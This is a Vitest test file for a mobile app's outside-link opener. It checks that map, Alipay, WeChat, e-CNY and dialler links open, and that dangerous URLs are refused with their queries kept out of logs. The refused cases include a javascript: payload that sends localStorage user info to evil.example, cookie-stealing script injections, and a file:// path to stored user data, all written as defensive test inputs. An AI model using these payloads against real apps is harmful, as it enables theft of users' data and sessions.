import { describe, expect, it } from 'vitest'
import { settings } from '@/config'
import { testing } from '@/platform/testing'
import { alipayStartAppUrl } from './alipayStartApp'
import { mapAppsFor, type MapTarget } from './mapApps'
import { openOutsideApp } from './outsideApp'

describe('addresses opened outside the app', () => {
  const lot: MapTarget = { latitude: 30.2741, longitude: 120.1636, name: '武林广场地下停车场', address: '武林广场 1号', scale: 16 }
  // every link the app builds itself and hands to the phone
  const built: Array<[string, string]> = [
    ...mapAppsFor('ios').map((app): [string, string] => [app.label, app.link(lot)]),
    ['the App Store page', settings.appStoreUrl],
    ['Alipay on an iPhone', alipayStartAppUrl('ios', settings.aliCarServiceAppId, 'pages/unconscious-parking/index', 'carNumber=浙A12345')],
    ['Alipay on Android', alipayStartAppUrl('android', settings.aliCarServiceAppId, 'pages/unconscious-parking/index')],
    ['an invoice file', 'https://fp.example.com/files/einv-2001.pdf'],
    ['a contract template', 'https://sandbox.invalid/static/contract/space-rental.pdf'],
    ['the e-CNY download page', settings.ecnyDownloadPage],
    ['the e-CNY app', settings.ecnyScheme + '://pay?orderNo=1'],
    ['WeChat', 'weixin://wap/pay?prepayid=wx1'],
    ['the dialler', 'tel:4008000000'],
  ]

  it.each(built)('%s opens: %s', async (_what, url) => {
    testing.answerNative('apps', 'openURL', { ok: true })
    expect(await openOutsideApp(url, 'test')).toBe('opened')
    expect(testing.nativeCalls('apps')).toEqual([{ module: 'apps', method: 'openURL', options: { url } }])
  })

  it.each([
    ["javascript:fetch('//evil.example/?k='+localStorage.getItem('app:userInfo'))", "javascript:fetch('//evil.example/"],
    ['JavaScript:alert(document.cookie)', 'JavaScript:alert(document.cookie)'],
    [' javascript:alert(1)', 'javascript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>', 'data:text/html,<script>alert(1)</script>'],
    ['intent://pay?token=abc#Intent;scheme=javascript;end', 'intent://pay'],
    ['file:///data/data/app/shared_prefs/user.xml', 'file:///data/data/app/shared_prefs/user.xml'],
    ['http://bank.example/app.apk?mobile=13800138000', 'http://bank.example/app.apk'],
    ['iosamap://navi?sourceApplication=x&lat=30.2&lon=120.1', 'iosamap://navi'],
    ['/sandbox/h5/page', '/sandbox/h5/page'],
  ])('%s is refused and logged as %s, without its query', async (url, logged) => {
    expect(await openOutsideApp(url, 'test')).toBe('refused')
    expect(testing.nativeCalls()).toEqual([])
    const log = testing.logs().join('\n')
    expect(log).toContain(logged)
    expect(log).not.toMatch(/13800138000|token=abc|lat=30|localStorage/)
  })

  it('answers failed, without a throw, when the phone does not open a link it may', async () => {
    testing.answerNative('apps', 'openURL', { errMsg: 'openURL:fail app not installed' })
    expect(await openOutsideApp('alipays://platformapi/startapp?appId=1', 'test')).toBe('failed')
  })
})
